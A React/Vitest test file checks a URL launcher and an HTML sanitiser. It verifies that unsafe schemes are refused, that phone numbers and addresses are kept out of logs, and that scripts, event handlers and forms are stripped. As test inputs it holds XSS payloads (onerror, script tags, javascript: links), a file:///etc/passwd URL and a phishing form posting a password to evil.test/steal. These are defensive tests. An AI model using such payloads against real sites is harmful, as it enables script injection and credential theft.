/*
 * Checks the rules by which links and server HTML reach the user: which addresses `launchUrl`
 * passes to the platform, what a console line may say of a link, and what markup `SafeHtml` and
 * `HtmlFrame` leave in the DOM. Tests that follow links install a fresh `FakePlatform` first,
 * whose `opened` list records what went out. The `SafeHtml` tests begin by waiting for their text,
 * because the sanitiser loads on first use and the box is empty until then.
 */
import { render, screen } from '@testing-library/react';
import { rootNavigator } from '@/nav/navigator';
import { FakePlatform } from '@/platform/fakes';
import { installPlatform } from '@/platform/ports';
import { HtmlFrame, SafeHtml } from './safe_html';
import { launchUrl, linkForConsole } from './url_launcher';

describe('launchUrl', () => {
  it.each([
    ['https://example.com/a?b=1', true],
    ['HTTP://example.com', true],
    ['tel:+15550100', true],
    ['sms:5550100', true],
    ['mailto:support@example.com', true],
    ['javascript:alert(1)', false],
    [' JavaScript:alert(1)', false],
    ['data:text/html,<b>x</b>', false],
    ['file:///etc/passwd', false],
    ['not a url', false],
  ])('%s → opened %s', async (url, opened) => {
    const p = new FakePlatform();
    installPlatform(p);
    const log = vi.spyOn(console, 'log').mockImplementation(() => {});
    expect(await launchUrl(url)).toBe(opened);
    expect(p.opened).toEqual(opened ? [url.trim()] : []);
    if (!opened) expect(log).toHaveBeenCalledWith(expect.stringContaining('Refused'));
  });

  it('in a shell, an address no app takes is not opened and not offered for a tap', async () => {
    const p = new FakePlatform();
    p.kind = 'android';
    p.urlLauncher.open = async () => false;
    installPlatform(p);
    // The navigator is shared by the whole module, so the routes are compared with a count taken
    // here, not with zero.
    const before = rootNavigator.routes.length;
    expect(await launchUrl('fb-messenger://share/?link=x')).toBe(false);
    expect(rootNavigator.routes).toHaveLength(before);
    // The same failed `open` now ends differently: on the web `launchUrl` answers true and offers
    // the link for another tap.
    p.kind = 'web';
    expect(await launchUrl('https://kestomar.test/')).toBe(true);
    // `launchUrl` does not wait for the dialog's dynamic import, so the new route appears some
    // time after its answer.
    await vi.waitFor(() => expect(rootNavigator.routes).toHaveLength(before + 1));
  });
});

describe('linkForConsole', () => {
  // A link that carries a person's number, address or message is named by its kind only.
  it.each([
    ['tel:8015550199', 'the dialler'],
    ['sms:?body=Call%20me%20at%208015550199', 'the SMS app'],
    ['SMS:&body=Hi', 'the SMS app'],
    ['mailto:ana@x.test?subject=&body=', 'the mail app'],
    [' mailto:support@kestomar.test', 'the mail app'],
    ['https://kestomar.test/track?n=1Z999', 'https://kestomar.test/track?n=1Z999'],
  ])('%s → %s', (url, said) => {
    expect(linkForConsole(url)).toBe(said);
  });
});

describe('server HTML', () => {
  it('keeps markup and drops scripts and handlers', async () => {
    render(
      <SafeHtml
        html={'<b>Bold</b><img src="x" onerror="window.hacked=1"><script>window.hacked=2</script>'}
      />,
    );
    // Finding the bold text first proves the sanitised HTML is drawn; on the still empty box the
    // null checks below would pass for nothing.
    expect((await screen.findByText('Bold')).tagName).toBe('B');
    expect(document.querySelector('script')).toBeNull();
    // `toBeNull` fails on undefined, so this also demands that the `img` itself is kept.
    expect(document.querySelector('img')?.getAttribute('onerror')).toBeNull();
  });

  it('removes forms and their fields, so nothing typed is sent anywhere', async () => {
    render(
      <SafeHtml
        html={
          '<p>Intro</p><form action="https://evil.test/steal"><input name="password"><textarea></textarea>' +
          '<select><option>a</option></select><button>Send</button></form>'
        }
      />,
    );
    await screen.findByText('Intro');
    for (const tag of ['form', 'input', 'textarea', 'select', 'button'])
      expect(document.querySelector(tag)).toBeNull();
  });

  it.each([
    [
      'a web link opens outside the app',
      '<a href="https://example.com/learn">Learn</a>',
      ['https://example.com/learn'],
    ],
    ['a javascript: link opens nothing', '<a href="javascript:window.hacked=1">Learn</a>', []],
  ])('%s', async (_, html, opened) => {
    const p = new FakePlatform();
    installPlatform(p);
    vi.spyOn(console, 'log').mockImplementation(() => {});
    render(<SafeHtml html={html} />);
    const link = await screen.findByText('Learn');
    // A hand-made event lets the test read `defaultPrevented` afterwards. It must bubble to reach
    // React's handler and be cancelable for `preventDefault` to count.
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    link.dispatchEvent(click);
    // The app's own window never follows the link.
    expect(click.defaultPrevented).toBe(true);
    await vi.waitFor(() => expect(p.opened).toEqual(opened));
    expect((window as { hacked?: number }).hacked).toBeUndefined();
  });

  it('gives links that keep a target rel="noopener noreferrer"', async () => {
    render(<SafeHtml html={'<a href="https://example.com" target="_blank">Out</a>'} />);
    expect(await screen.findByText('Out')).toHaveAttribute('rel', 'noopener noreferrer');
  });

  it('puts HTML pages in a frame without same-origin rights', () => {
    render(<HtmlFrame title="Page" html="<p>hi</p>" />);
    const frame = screen.getByTitle('Page');
    // Without `allow-same-origin` the page gets an opaque origin, which is what shuts it out of
    // the app's storage.
    expect(frame.getAttribute('sandbox')).not.toContain('allow-same-origin');
  });
});
